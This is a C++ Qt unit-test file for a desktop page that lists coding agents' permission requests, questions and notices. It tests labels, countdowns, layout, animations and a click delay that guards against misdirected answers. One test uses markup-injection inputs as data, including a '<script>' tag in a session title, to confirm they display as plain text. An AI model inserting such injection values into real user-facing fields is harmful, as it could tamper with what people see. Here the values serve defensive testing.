/*
 * Tests the Actions page: the texts and card heights it uses, how its tiles, your-turn rows and
 * empty state follow the feed, and when a click or key may answer a request. A page test fills the
 * fixture's requests and sessions, calls feed->refresh(), and lets settle() run the queued rebuild
 * before it looks at the widgets. Two clocks are moved by hand: `clock` drives ages and expiries,
 * while `answerTime` drives the short delay before a tile takes an answer. Answers come back in
 * `written`, which is where the tests read which request was answered and how.
 */
#include <gtest/gtest.h>

#include <functional>

#include <QApplication>
#include <QHBoxLayout>
#include <QLabel>
#include <QScrollArea>
#include <QScrollBar>
#include <QTest>
#include <QTimer>

#include "Window/ActionsScreen.hpp"
#include "ActionsTestSupport.hpp"
#include "KeyFocusTestSupport.hpp"
#include "AppTestSupport.hpp"
#include "Controls/CardControls.hpp"
#include "Controls/Controls.hpp"
#include "Controls/PanelText.hpp"
#include "Model/AnswerErrors.hpp"
#include "Window/MainWindow.hpp"
#include "Platform/DefaultsStore.hpp"
#include "Model/Settings.hpp"
#include "Controls/Theme.hpp"
#include "RozuVadi/Format.hpp"
#include "Window/Sidebar.hpp"

using namespace Tollbeam;

namespace {
// A card's button by its title, whichever card draws it.
QAbstractButton* buttonTitled(QWidget* card, const QString& title) {
    // The search goes down through nested children and compares the whole title, so a longer text
    // that merely contains it does not match. Null comes back when the card has no such button.
    for (auto* b : card->findChildren<QAbstractButton*>())
        if (b->text() == title) return b;
    return nullptr;
}
}  // namespace
using namespace ActionsTest;
using RozuVadi::Bridge::Question;

namespace {

// Adds a navigation model and the page itself to the feed fixture. The order of the members
// matters: `nav` is built from `store`, and `screen` comes after both, so it is destroyed before
// the navigation, feed and model it was given.
struct ScreenFixture : FeedFixture {
    MemoryDefaultsStore store;
    // The callback hands out an empty widget as a screen, so that tests of the page alone can move
    // between sections without building any real ones.
    MainWindow nav{store, [](MainWindow&) { return new QWidget; }};
    // Ids of the sessions the page asked to continue, in order, recorded by the continueSession
    // callback set in build().
    std::vector<std::string> continued;
    std::unique_ptr<ActionsScreen> screen;
    // Moves only when a test adds to it, so the delay can be stopped one millisecond short and no
    // test has to sleep through it.
    std::chrono::steady_clock::time_point answerTime;  // the clock of the tiles' answer delay

    explicit ScreenFixture(bool withIsland = true) : FeedFixture(withIsland) {}

    // Makes the page and keeps it in `screen`; a second call would destroy the first page and
    // leave references to it dangling. The page is not shown here, and tests that click or type
    // must show it first. Feed contents may be set before or after, as long as a refresh and a
    // settle() follow.
    ActionsScreen& build() {
        ActionsScreen::Options o;
        o.continueSession = [this](const RozuVadi::SessionData& s) { continued.push_back(s.id); };
        // Both clocks are read through `this` at each call, so a test that changes `clock` or
        // `answerTime` later is seen by the page without building it again.
        o.now = [this] { return clock; };
        o.answerClock = [this] { return answerTime; };
        screen = std::make_unique<ActionsScreen>(*feed, model, nav, o);
        screen->resize(1120 - 237, 740);
        return *screen;
    }
    // Lets queued rebuilds run.
    void settle() { ModelTest::drainMain(); }
    // The tiles as drawn now have been in place, read, for a moment.
    void read() {
        // The rebuild has to come first: tiles must be in place before the clock moves, or the
        // ones still queued would appear after the jump and have their whole delay ahead of them.
        settle();
        answerTime += AnswerGate::delay;
    }
    std::vector<QString> sectionTitles() const {
        std::vector<QString> out;
        for (auto* s : screen->sections()) out.push_back(s->title());
        return out;
    }
};

// Makes one question per entry in `optionCounts`, each with that many options: {3, 6} gives two
// questions, with "Option 1" to "Option 3" and "Option 1" to "Option 6". An empty list gives a
// question request that holds no questions, an edge case the label and height checks use.
Request question(std::string id, std::vector<int> optionCounts) {
    Request r = request(std::move(id), Kind::question, std::string("s1"));
    for (int n : optionCounts) {
        std::vector<std::string> options;
        for (int i = 0; i < n; ++i) options.push_back("Option " + std::to_string(i + 1));
        // The same prompt is used for each question, so requests made here differ only in their id
        // and in how many questions and options they have.
        r.questions.emplace_back("Which one?", std::nullopt, options, false);
    }
    return r;
}

template <class T>
T* named(QWidget* root, const char* name) {
    // Searches all descendants for one with this object name that is also a T, and gives null if
    // either does not fit. The names are part of what the tests rely on: renaming a widget in the
    // page breaks the lookups here.
    return root->findChild<T*>(QString::fromLatin1(name));
}

}  // namespace

TEST(ActionsText, KindLabelsHeightsAndTimes) {
    // Both of the next requests are permissions; it is the tool name "ExitPlanMode" that turns the
    // label into "Plan approval".
    Request plan = request("p", Kind::permission);
    plan.toolName = "ExitPlanMode";
    Request bash = request("b", Kind::permission);
    bash.toolName = "Bash";
    // The question rows cover the plural: none or one reads "Question", and two reads "2
    // questions". The waiting and finished kinds share one label.
    const std::pair<Request, QString> labels[] = {
        {plan, "Plan approval"},
        {bash, "Permission"},
        {question("q1", {3}), "Question"},
        {question("q0", {}), "Question"},
        {question("q2", {3, 6}), "2 questions"},
        {request("w", Kind::waiting), "Finished"},
        {request("f", Kind::finished), "Finished"},
        {request("g", Kind::budget), "Budget"},
        {request("n", Kind::notice), "Setup"},
    };
    for (const auto& [r, label] : labels) EXPECT_EQ(RequestTile::kindLabel(r), label) << r.id;

    // The first sum is 242, the same figure the rendered card is measured against further down.
    // Without questions just the base of 64 is left. Six questions end at 440, although 64 plus
    // six times 72 would already be 496, so the height has a ceiling.
    EXPECT_EQ(ActionsText::questionCardHeight(question("a", {3, 6})), 64 + 72 + 72 + 34);
    EXPECT_EQ(ActionsText::questionCardHeight(question("b", {5, 5, 5, 5, 5, 5})), 440);
    EXPECT_EQ(ActionsText::questionCardHeight(question("c", {})), 64);

    // A fixed time is passed in instead of the real one, so the texts depend only on the
    // differences set here: one second past, 150 seconds ahead, 30 and 90 seconds ago.
    const Time now = ModelTest::at("2026-03-10T12:00:00Z");
    Request blocking = request("x", Kind::permission);
    blocking.expiresAt = now - std::chrono::seconds(1);
    EXPECT_EQ(ActionsText::timeText(blocking, now), "expired");
    blocking.expiresAt = now + std::chrono::seconds(150);
    EXPECT_EQ(ActionsText::timeText(blocking, now),
              QString::fromStdString(RozuVadi::Format::duration(150)) + " left");
    // A finished request shows its age instead of a countdown. At 30 seconds that is still "just
    // now"; at 90 it has become a duration with "ago".
    Request notice = request("n", Kind::finished);
    notice.expiresAt = now + std::chrono::seconds(8);  // a notice's expiry is not counted down
    notice.createdAt = now - std::chrono::seconds(30);
    EXPECT_EQ(ActionsText::timeText(notice, now), "just now");
    notice.createdAt = now - std::chrono::seconds(90);
    EXPECT_EQ(ActionsText::timeText(notice, now), QString::fromStdString(RozuVadi::Format::duration(90)) + " ago");
    // A missing date gives a dash, not an age counted from some default time.
    EXPECT_EQ(ActionsText::ago(std::nullopt, now), "—");

    // Origins: whichever of agent and project is there; agents' text on one line.
    EXPECT_EQ(ActionsText::origin(request("o", Kind::finished)), "Claude Code · webapp");
    EXPECT_EQ(ActionsText::origin(request("o", Kind::finished, std::nullopt, "Claude Code", std::nullopt)), "Claude Code");
    EXPECT_EQ(ActionsText::origin(request("o", Kind::finished, std::nullopt, "", std::string("/w/x"))), "x");
    // Newline, tab and the Unicode line separator U+2028 each turn into one space. The last is
    // easy to forget, yet it would also break a label into two lines.
    EXPECT_EQ(ActionsText::flat("a\nb\tc\u2028d"), "a b c d");
}

TEST(ActionsScreen, EmptyStateSectionsAndTheConnectPill) {
    // Without an island the feed takes its requests from `f.pending`, which is why this test fills
    // that list further down and not `f.island.list`.
    ScreenFixture f(false);
    f.build();
    f.settle();
    EXPECT_TRUE(f.screen->showsEmptyState());
    EXPECT_TRUE(f.sectionTitles().empty());
    // The whole sentence, centred on several lines at most 360 wide, also in the smallest window.
    for (int width : {1120 - 237, 940 - 237}) {
        const QImage image = AppTestSupport::render(f.screen.get(), QSize(width, 600));
        AppTestSupport::save(image, QStringLiteral("actions-empty-%1").arg(width));
        const QStringList cut = AppTestSupport::cutTexts(f.screen.get());
        EXPECT_TRUE(cut.isEmpty()) << width << ": " << cut.join(" | ").toStdString();
        auto* body = f.screen->findChild<QLabel*>("emptyActionsText");
        ASSERT_NE(body, nullptr);
        EXPECT_EQ(body->text(), "When an agent asks for permission, has a question, or finishes and waits for you, "
                                "it shows up here.");
        EXPECT_LE(body->width(), 360);
        // A height of at least two font lines shows that the label really wrapped; a label kept to
        // one line would pass the width check by cutting its text.
        EXPECT_GE(body->height(), 2 * QFontMetrics(body->font()).height()) << "several lines";
        const QPoint centre = body->mapTo(f.screen.get(), body->rect().center());
        const QWidget* column = f.screen->findChild<QWidget*>("actionsColumn");
        // Both centres are mapped into the page's coordinates before they are compared. The two
        // pixels of slack allow for rounding when odd and even widths are halved.
        EXPECT_NEAR(centre.x(), column->mapTo(f.screen.get(), column->rect().center()).x(), 2);
    }
    EXPECT_FALSE(f.screen->connectButton()->isHidden()) << "no hook event was ever recorded";
    f.screen->connectButton()->click();
    EXPECT_EQ(f.nav.section(), MainSection::settings);

    // Only notices: no decision or your-turn section, and no empty state.
    f.hookSeen = true;
    f.pending = {request("n1", Kind::finished), request("tollbeam.connected", Kind::notice, std::nullopt, "Tollbeam")};
    f.feed->refresh();
    f.settle();
    EXPECT_FALSE(f.screen->showsEmptyState());
    // Sections without content are left out altogether, so two notices give one title and not
    // three with two of them empty.
    EXPECT_EQ(f.sectionTitles(), (std::vector<QString>{"Notices"}));
    EXPECT_TRUE(f.screen->connectButton()->isHidden()) << "gone once a hook event is on record";
    auto tiles = f.screen->tiles();
    ASSERT_EQ(tiles.size(), 2u);
    EXPECT_FALSE(tiles[0]->ticking());
    // The confirmation card answers with "Got it"; a finished card has no such button.
    EXPECT_NE(AppTestSupport::visibleTexts(tiles[1]->card()).indexOf("Got it"), -1);
    EXPECT_EQ(AppTestSupport::visibleTexts(tiles[0]->card()).indexOf("Got it"), -1);
}

TEST(ActionsScreen, RendersDecisionsYourTurnAndNotices) {
    // One request for each kind of tile, plus two sessions waiting for the user, so that all three
    // sections appear at once and their order can be checked.
    ScreenFixture f;
    Request perm = request("perm-1", Kind::permission, std::string("s1"));
    perm.toolName = "Bash";
    perm.title = "Bash wants to run a command";
    perm.detail = "npm test -- --watch=false";
    perm.expiresAt = f.clock + std::chrono::minutes(4);
    perm.createdAt = f.clock - std::chrono::seconds(20);
    Request q = question("q-1", {3, 6});
    q.title = "Which database should the tests use?";
    q.createdAt = f.clock - std::chrono::minutes(2);
    // The agent name and folder carry markup and a line break. The origin label must show them
    // literally: the tags stay as characters, and the newline at the end of the path becomes the
    // space that closes the expected text.
    Request hostile = request("n-1", Kind::finished, std::string("s3"), "Mystery <b>agent</b>", std::string("/w/a<b>x\n"));
    hostile.createdAt = f.clock - std::chrono::seconds(90);
    f.island.list = {perm, q, hostile};
    // The sessions differ in age, agent and cost so that each row takes another path: s2 has a
    // price and a reply button, while s4, an OpenCode session with a total of 0, has neither.
    f.model.setSessions({session("s2", f.clock - std::chrono::minutes(3), RozuVadi::Agent::claudeCode, "/w/api",
                                 std::string("Fix the flaky login test")),
                         session("s4", f.clock - std::chrono::minutes(30), RozuVadi::Agent::opencode, "/w/docs",
                                 std::string("Tidy <script>the</script>\nREADME"))});
    f.model.setRunningSessionIds({"s2", "s4"});
    f.model.setSessionTotal({{"s2", 1.234}, {"s4", 0}});
    f.feed->refresh();
    auto& screen = f.build();
    f.settle();

    const QImage image = AppTestSupport::render(&screen, QSize(1120 - 237, 740));
    AppTestSupport::save(image, "actions-screen");
    EXPECT_EQ(f.sectionTitles(), (std::vector<QString>{"Needs a decision", "Your turn", "Notices"}));
    const auto tiles = screen.tiles();
    ASSERT_EQ(tiles.size(), 3u);
    EXPECT_EQ(named<QLabel>(tiles[0], "requestKind")->text(), "Permission");
    EXPECT_EQ(named<QLabel>(tiles[1], "requestKind")->text(), "2 questions");
    // The height worked out for a question with three options and one with six, 64 + 72 + 72 + 34,
    // now measured on the real card.
    EXPECT_EQ(tiles[1]->card()->height(), 242);
    EXPECT_EQ(tiles[0]->timeText(), QString::fromStdString(RozuVadi::Format::duration(240)) + " left");
    EXPECT_TRUE(tiles[0]->ticking());
    EXPECT_FALSE(tiles[1]->ticking()) << "no expiry";
    EXPECT_EQ(tiles[2]->timeText(), QString::fromStdString(RozuVadi::Format::duration(90)) + " ago");
    // An unknown agent's text stays plain and on one line; it gets the app's mark.
    EXPECT_EQ(named<QLabel>(tiles[2], "requestOrigin")->text(), "Mystery <b>agent</b> · a<b>x ");
    EXPECT_EQ(named<QLabel>(tiles[2], "requestOrigin")->textFormat(), Qt::PlainText);
    EXPECT_NE(tiles[2]->findChild<AppMark*>(), nullptr);

    // The blocking tile counts down once a second.
    f.clock += std::chrono::minutes(5);
    // `clock` is moved by hand, but the tile's own timer runs in real time. The test therefore
    // waits, up to three seconds, for the next tick to read the new time.
    EXPECT_TRUE(QTest::qWaitFor([&] { return tiles[0]->timeText() == "expired"; }, 3000));

    // Your turn: priced only above 0; OpenCode offers only "Open"; one separator.
    const auto rows = screen.yourTurnRows();
    ASSERT_EQ(rows.size(), 2u);
    EXPECT_EQ(rows[0]->detailText(), "api · finished " + QString::fromStdString(RozuVadi::Format::duration(180)) +
                                         " ago · $1.23");
    // One dot separates project and age. A price would add a second dot, so a count of one shows
    // that the total of 0 was left out.
    EXPECT_EQ(rows[1]->detailText().count("·"), 1) << rows[1]->detailText().toStdString();
    ASSERT_NE(rows[0]->replyButton(), nullptr);
    EXPECT_EQ(rows[1]->replyButton(), nullptr);
    EXPECT_EQ(named<QLabel>(rows[1], "yourTurnTitle")->text().count('\n'), 0);
    const auto* card = screen.findChild<QWidget*>("yourTurnCard");
    ASSERT_NE(card, nullptr);
    int separators = 0;
    // Only direct children one pixel high are counted, which keeps the contents of the rows out.
    // Two rows need one line between them and none above or below.
    for (auto* w : card->findChildren<QWidget*>(QString(), Qt::FindDirectChildrenOnly))
        if (w->height() == 1) ++separators;
    EXPECT_EQ(separators, 1);

    // Hovering makes "Reply here" primary; replying continues the session in Chat.
    QEnterEvent enter(QPointF(5, 5), QPointF(5, 5), QPointF(5, 5));
    QApplication::sendEvent(rows[0], &enter);
    EXPECT_EQ(rows[0]->replyButton()->style(), PillButton::Style::primary);
    QEvent leave(QEvent::Leave);
    QApplication::sendEvent(rows[0], &leave);
    EXPECT_EQ(rows[0]->replyButton()->style(), PillButton::Style::secondary);
    // A reply does two things, and both are checked: the callback receives the session's id, and
    // the navigation moves to the chat section.
    rows[0]->replyButton()->click();
    EXPECT_EQ(f.continued, (std::vector<std::string>{"s2"}));
    EXPECT_EQ(f.nav.section(), MainSection::chat);
    rows[0]->openButton()->click();
    // Opening goes through the island instead, which logs the call with the session's id at the
    // end.
    EXPECT_EQ(f.island.log.back(), "openHost local.open.s2");

    // The page keeps the width limit: the column is at most 820 + padding, centred.
    const auto* column = screen.findChild<QWidget*>("actionsColumn");
    // Much wider than the limit, so the column has to stop growing. The bound of 876 is 820 plus
    // 56 of padding.
    f.screen->resize(1600, 740);
    f.settle();
    QApplication::processEvents();
    EXPECT_LE(column->width(), 876);
}

TEST(ActionsScreen, AgesMoveWithTheClockEvery30Seconds) {
    ScreenFixture f;
    Request notice = request("n-1", Kind::finished, std::string("s9"));
    // The three starting ages are 10 seconds for the notice, 0 for the question and 20 for the
    // session. The later figures are these plus the time that has been added to the clock.
    notice.createdAt = f.clock - std::chrono::seconds(10);
    Request question = request("q-1", Kind::question, std::string("s8"));  // blocking, without an expiry
    question.createdAt = f.clock;
    f.island.list = {question, notice};
    f.model.setSessions({session("s2", f.clock - std::chrono::seconds(20))});
    f.model.setRunningSessionIds({"s2"});
    f.feed->refresh();
    auto& screen = f.build();
    f.settle();
    ASSERT_EQ(screen.tiles().size(), 2u);
    ASSERT_EQ(screen.yourTurnRows().size(), 1u);
    EXPECT_EQ(screen.tiles()[1]->timeText(), "just now");
    EXPECT_TRUE(screen.yourTurnRows()[0]->detailText().contains("finished just now"));
    ASSERT_NE(screen.agesTimer(), nullptr);
    EXPECT_EQ(screen.agesTimer()->interval(), 30000);
    EXPECT_TRUE(screen.agesTimer()->isActive());

    // Two minutes on, with the feed unchanged (the tiles and rows are kept).
    f.clock += std::chrono::minutes(2);
    // Nothing in the feed has changed, so this refresh leaves the texts alone. That makes the
    // check below it prove that the timer's update, and not the refresh, moves the ages.
    f.feed->refresh();
    f.settle();
    EXPECT_EQ(screen.tiles()[1]->timeText(), "just now") << "nothing moves before the timer";
    // Called directly so the test need not wait half a minute. Two minutes were added, so the ages
    // become 10 + 120 = 130, 0 + 120 = 120 and 20 + 120 = 140 seconds.
    screen.updateAges();  // what the 30 s timer runs
    const auto ago = [](double s) { return QString::fromStdString(RozuVadi::Format::duration(s)) + " ago"; };
    EXPECT_EQ(screen.tiles()[1]->timeText(), ago(130));
    EXPECT_EQ(screen.tiles()[0]->timeText(), ago(120));
    EXPECT_TRUE(screen.yourTurnRows()[0]->detailText().contains("finished " + ago(140)))
        << screen.yourTurnRows()[0]->detailText().toStdString();
    EXPECT_EQ(named<QLabel>(screen.yourTurnRows()[0], "yourTurnAge")->text(), "finished " + ago(140));

    // A republish keeps the tiles, and each kept tile's age moves on with it.
    f.clock += std::chrono::minutes(3);
    // A new request changes the list, so the page is rebuilt this time. After three more minutes
    // the kept tiles read 130 + 180 = 310 and 120 + 180 = 300 seconds, without a call to
    // updateAges().
    f.island.list.push_back(request("n-2", Kind::finished));
    f.feed->refresh();
    f.settle();
    ASSERT_EQ(screen.tiles().size(), 3u);
    EXPECT_EQ(screen.tiles()[1]->timeText(), ago(310)) << "kept, and recomputed without the timer";
    EXPECT_EQ(screen.tiles()[0]->timeText(), ago(300));
}

TEST(ActionsScreen, TimesAndPricesHaveMonospacedDigits) {
    ScreenFixture f;
    Request perm = request("perm-1", Kind::permission, std::string("s1"));
    // 71 seconds is 1m 11s, a time full of narrow ones, which is where digits of unequal width
    // would make the label jump.
    perm.expiresAt = f.clock + std::chrono::seconds(71);
    f.island.list = {perm};
    f.model.setSessions({session("s2", f.clock - std::chrono::minutes(3))});
    f.model.setRunningSessionIds({"s2"});
    f.model.setSessionTotal({{"s2", 1.234}});
    f.feed->refresh();
    auto& screen = f.build();
    f.settle();
    ASSERT_EQ(screen.tiles().size(), 1u);
    ASSERT_EQ(screen.yourTurnRows().size(), 1u);
    PanelText::TabularLabel* time = screen.tiles()[0]->timeLabel();
    PanelText::TabularLabel* price = screen.yourTurnRows()[0]->priceLabel();
    ASSERT_NE(time, nullptr);
    ASSERT_NE(price, nullptr);
    EXPECT_EQ(price->text(), "$1.23");
    EXPECT_EQ(time->text(), screen.tiles()[0]->timeText());

    // A countdown keeps its width from one second to the next: every digit is as wide as the widest.
    const auto widthOf = [&](const QString& text) {
        time->setText(text);
        return time->sizeHint().width();
    };
    // Each pair has the same number of digits and the same letters. With equal digit widths the
    // sizes match exactly; in a font with a narrower 1 they would not.
    EXPECT_EQ(widthOf("1m 11s left"), widthOf("1m 00s left"));
    EXPECT_EQ(widthOf("11s left"), widthOf("58s left"));
    price->setText("$1.11");
    const int narrowDigits = price->sizeHint().width();
    price->setText("$8.88");
    EXPECT_EQ(price->sizeHint().width(), narrowDigits);
}

TEST(ActionsScreen, TilesSurviveRepublishingAndAnswersGoThroughTheFeed) {
    ScreenFixture f;
    Request perm = request("perm-1", Kind::permission, std::string("s1"));
    perm.toolName = "Bash";
    f.island.list = {perm};
    f.feed->refresh();
    auto& screen = f.build();
    f.settle();
    ASSERT_EQ(screen.tiles().size(), 1u);
    // The pointer is kept to compare later. Being the same widget, and not just an equal one, is
    // what preserves the state of a card while the feed changes around it.
    RequestTile* first = screen.tiles()[0];

    f.island.list.push_back(request("n1", Kind::finished));
    f.feed->refresh();
    f.settle();
    ASSERT_EQ(screen.tiles().size(), 2u);
    EXPECT_EQ(screen.tiles()[0], first) << "a card being filled in keeps its state";

    auto* allow = buttonTitled(first->card(), "Allow");
    ASSERT_NE(allow, nullptr);
    // Calling click() skips the mouse but not the tile's own check, so the page's rule holds for
    // clicks made in code too.
    allow->click();
    EXPECT_TRUE(f.written.empty()) << "a card never drawn takes no answer";
    screen.show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(&screen));
    // Being on screen is not enough: the tile must also have been there for the whole delay before
    // the same button works.
    f.read();
    allow->click();
    f.settle();
    ASSERT_EQ(f.written.size(), 1u);
    EXPECT_EQ(f.written[0].id, "perm-1");
    EXPECT_EQ(f.written[0].decision, Response::Decision::allow);
    EXPECT_EQ(screen.tiles().size(), 1u);
    // The answered request has left the feed, and the "Needs a decision" title has gone with its
    // last tile.
    EXPECT_EQ(f.sectionTitles(), (std::vector<QString>{"Notices"}));
}

// Tiles come and go above and below the one under the pointer, and the page
// scrolls. The tile the user has been reading, still drawn where it was,
// answers a click at once. One that has just come under the pointer (slid
// there, scrolled there, or shown anew) takes no click, double click, Space or
// Return for a moment, then answers for exactly itself. One pressed before the
// list moves and released after answers nothing unless it is still drawn there.
TEST(ActionsScreen, AClickAnswersTheTileDrawnWhereItLands) {
    // One change made while the pointer rests on the third tile. `comesUnderThePointer` says
    // whether the tile at that point afterwards counts as new there, and so has to wait before it
    // takes an answer.
    struct Case {
        const char* change;
        std::function<void(ScreenFixture&)> apply;
        bool comesUnderThePointer;
    };
    // Turns a change to the request list into a case: it edits the island's list and then
    // refreshes the feed. The rebuild is still queued when it returns, so the caller must settle.
    const auto edit = [](std::function<void(std::vector<Request>&)> f) {
        return [f](ScreenFixture& s) {
            f(s.island.list);
            s.feed->refresh();
        };
    };
    const Case cases[] = {
        {"nothing changes", [](ScreenFixture&) {}, false},
        {"a notice arrives", edit([](auto& l) { l.push_back(request("n1", Kind::finished)); }), false},
        {"a request below it is answered", edit([](auto& l) { l.erase(l.begin() + 3); }), false},
        {"a session's turn comes",
         [](ScreenFixture& s) {
             s.model.setSessions({session("s7", s.clock - std::chrono::minutes(2))});
             s.model.setRunningSessionIds({"s7"});
             s.feed->refresh();
         },
         false},
        {"a request made earlier is listed above it",
         edit([](auto& l) { l.insert(l.begin(), request("early", Kind::permission, std::string("s9"))); }), true},
        {"a request above it is answered in its terminal", edit([](auto& l) { l.erase(l.begin()); }), true},
        {"the page is scrolled by a tile",
         [](ScreenFixture& s) {
             auto* bar = s.screen->scrollArea()->verticalScrollBar();
             const auto tiles = s.screen->tiles();
             // The distance between the tops of two neighbouring tiles, gap included, so the next
             // tile ends up exactly where the third one was.
             bar->setValue(bar->value() + tiles[3]->y() - tiles[2]->y());
         },
         true},
        {"the screen is shown again",
         [](ScreenFixture& s) {
             s.screen->hide();
             s.screen->show();
             EXPECT_TRUE(QTest::qWaitForWindowExposed(s.screen.get()));
         },
         true},
    };
    // Finds the deepest widget at the point and climbs to the tile around it. Null means that the
    // point is outside the tiles, for example in a gap or on a section title.
    const auto tileAt = [](ActionsScreen& screen, QPoint at) -> RequestTile* {
        for (QWidget* w = screen.childAt(at); w; w = w->parentWidget())
            if (auto* tile = qobject_cast<RequestTile*>(w)) return tile;
        return nullptr;
    };
    // Each case runs twice, on a new fixture: once with the whole click after the change, and once
    // with the button pressed before it and released after.
    for (const bool pressFirst : {false, true})
        for (const Case& c : cases) {
            SCOPED_TRACE(std::string(c.change) + (pressFirst ? ", pressed before" : ""));
            ScreenFixture f;
            for (int i = 0; i < 6; ++i) f.island.list.push_back(request("held-" + std::to_string(i), Kind::permission));
            f.feed->refresh();
            auto& screen = f.build();
            screen.show();
            ASSERT_TRUE(QTest::qWaitForWindowExposed(&screen));
            // Lets the third tile's delay run out before anything changes. Otherwise a refused
            // click could come from the first showing and not from the change under test.
            f.read();
            RequestTile* read = screen.tiles()[2];
            ASSERT_TRUE(read->takesAnswers());
            auto* allow = buttonTitled(read->card(), "Allow");
            // Taken once in the page's coordinates and not updated afterwards: it stands for a
            // pointer that rests while the tiles move beneath it.
            const QPoint at = allow->mapTo(&screen, allow->rect().center());
            // Mouse events go to the window and not to the button, so Qt itself decides which
            // widget lies under the point, as it does for a real click.
            if (pressFirst) QTest::mousePress(screen.windowHandle(), Qt::LeftButton, {}, at);
            c.apply(f);
            f.settle();
            RequestTile* drawn = tileAt(screen, at);
            ASSERT_TRUE(drawn);
            const std::string id = drawn->request().id;
            // When no new tile is expected, this demands that the same one is still there: `drawn
            // != read` must be false. When one is expected, it passes either way, because showing
            // the page again leaves the very same tile under the pointer.
            ASSERT_EQ(drawn != read || c.comesUnderThePointer, c.comesUnderThePointer) << id;
            if (pressFirst) {
                // With the delay over, it can no longer be the reason for a refusal. What holds
                // the answer back is that the press belonged to another tile.
                f.answerTime += AnswerGate::delay;  // held down a while
                QTest::mouseRelease(screen.windowHandle(), Qt::LeftButton, {}, at);
                f.settle();
                // Only the tile pressed, and only while it is still drawn there.
                if (drawn != read) EXPECT_TRUE(f.written.empty()) << f.written[0].id;
                else EXPECT_LE(f.written.size(), 1u);
                for (const auto& w : f.written) EXPECT_EQ(w.id, "held-2");
                continue;
            }
            auto* button = buttonTitled(drawn->card(), "Allow");
            ASSERT_TRUE(button->rect().contains(button->mapFrom(&screen, at))) << "the pointer rests on its Allow";
            if (c.comesUnderThePointer) {
                // The attempts run in this order on one fixture. The first four happen with no
                // time passed at all, and the last moves the clock to one millisecond before the
                // delay ends.
                const std::function<void()> tries[] = {
                    [&] { QTest::mouseClick(screen.windowHandle(), Qt::LeftButton, {}, at); },
                    [&] { QTest::mouseDClick(screen.windowHandle(), Qt::LeftButton, {}, at); },
                    [&] { QTest::keyClick(button, Qt::Key_Return); },
                    [&] { QTest::keyClick(button, Qt::Key_Space); },
                    [&] {
                        f.answerTime += AnswerGate::delay - std::chrono::milliseconds(1);
                        QTest::mouseClick(screen.windowHandle(), Qt::LeftButton, {}, at);
                    },
                };
                for (const auto& attempt : tries) {
                    attempt();
                    f.settle();
                    ASSERT_TRUE(f.written.empty()) << f.written[0].id;
                    ASSERT_EQ(tileAt(screen, at), drawn);
                    // A button that stayed down could fire on a later release, so a refused press
                    // must leave no trace on it.
                    EXPECT_FALSE(button->isDown()) << "the press never took";
                }
                // The last missing millisecond. The delay is now met exactly and the next click
                // must count, which also shows that the refused attempts did not start the wait
                // again.
                f.answerTime += std::chrono::milliseconds(1);
            }
            // The tile drawn there, read for the whole moment (or all along), answers for itself.
            QTest::mouseClick(screen.windowHandle(), Qt::LeftButton, {}, at);
            f.settle();
            ASSERT_EQ(f.written.size(), 1u);
            EXPECT_EQ(f.written[0].id, id);
            EXPECT_EQ(f.written[0].decision, Response::Decision::allow);
        }
}

TEST(ActionsScreen, AnAnswerThatCannotBeSentSaysWhyAndTheCardStaysAnswerable) {
    ScreenFixture f(false);  // no island: the feed writes the answer itself
    f.pending = {request("perm-unsent-actions", Kind::permission, std::string("s1"))};
    f.feed->refresh();
    auto& screen = f.build();
    f.settle();
    screen.show();
    ASSERT_EQ(screen.tiles().size(), 1u);
    RequestTile* tile = screen.tiles()[0];
    // The error line exists from the start and is merely hidden, so the pointer taken here stays
    // valid through the failure and the second try.
    QWidget* line = tile->findChild<QWidget*>("sendError");
    ASSERT_TRUE(line);
    EXPECT_FALSE(line->isVisible());

    // Set after the tile is built and before the click, so the failure is met by the answer itself
    // and not by loading the request.
    f.writeFails = true;
    f.failReason = "~/.local/share/Tollbeam/bridge/outbox is not a folder";
    f.read();
    buttonTitled(tile, "Allow")->click();
    f.settle();
    ASSERT_EQ(screen.tiles().size(), 1u) << "the card stays";
    EXPECT_EQ(screen.tiles()[0], tile);
    EXPECT_TRUE(line->isVisible());
    // The tooltip carries the whole reason, since the line itself keeps to one row whatever the
    // length of the path.
    EXPECT_EQ(line->toolTip(), "The answer could not be sent: ~/.local/share/Tollbeam/bridge/outbox is not a folder");
    EXPECT_EQ(line->height(), line->sizeHint().height()) << "one line";
    AppTestSupport::save(AppTestSupport::render(&screen, screen.size()), "actions-answer-not-sent");

    // Answered again once the folder is mended: sent, and the card goes (once
    // its buttons, moved down by the line, have been read where they are now).
    f.writeFails = false;
    f.read();
    buttonTitled(tile, "Deny")->click();
    f.settle();
    ASSERT_EQ(f.written.size(), 1u);
    EXPECT_EQ(f.written[0].decision, Response::Decision::deny);
    EXPECT_TRUE(screen.tiles().empty());
    // The reason is held by AnswerErrors::shared() and not by the tile, so its removal is checked
    // separately: a tile that disappears does not prove that the entry went too.
    EXPECT_FALSE(AnswerErrors::shared().reason("perm-unsent-actions"));
}

TEST(ActionsScreen, TilesComeInAndGoWithAScaleAndAFade) {
    ScreenFixture f;
    f.island.list = {request("n1", Kind::finished)};
    f.feed->refresh();
    auto& screen = f.build();
    screen.show();
    f.settle();
    ASSERT_EQ(screen.tiles().size(), 1u);
    EXPECT_EQ(screen.tiles()[0]->graphicsEffect(), nullptr) << "the first page is there at once";

    // An arriving tile starts at 0.98 of its size, transparent, and springs into place.
    f.island.list.push_back(request("n2", Kind::finished));
    f.feed->refresh();
    f.settle();
    ASSERT_EQ(screen.tiles().size(), 2u);
    RequestTile* arriving = screen.tiles()[1];
    // The transition is a graphics effect on the tile. It is there while the tile is moving and
    // gone afterwards, so its absence is how the test recognises a tile at rest.
    auto* in = dynamic_cast<TileTransition*>(arriving->graphicsEffect());
    ASSERT_NE(in, nullptr);
    // Settling runs the event loop, so the spring may already be under way.
    EXPECT_GE(in->scale(), 0.98);
    EXPECT_LT(in->scale(), 1.0);
    EXPECT_LT(in->opacity(), 1.0);
    auto* spring = arriving->findChild<SpringAnimation*>();
    ASSERT_NE(spring, nullptr);
    // Jumping to the end of the animation finishes it at once, and the effect is removed without
    // waiting for real time to pass.
    spring->setCurrentTime(spring->duration());
    EXPECT_EQ(arriving->graphicsEffect(), nullptr) << "in place, drawn plainly";

    // A tile whose request goes leaves its picture behind, which shrinks to 0.98 and fades out.
    const QRect was = QRect(screen.tiles()[0]->mapTo(screen.scrollArea()->widget(), QPoint(0, 0)),
                            screen.tiles()[0]->size());
    f.island.list.erase(f.island.list.begin());
    f.feed->refresh();
    f.settle();
    EXPECT_EQ(screen.tiles().size(), 1u);
    const auto leaving = screen.leavingTiles();
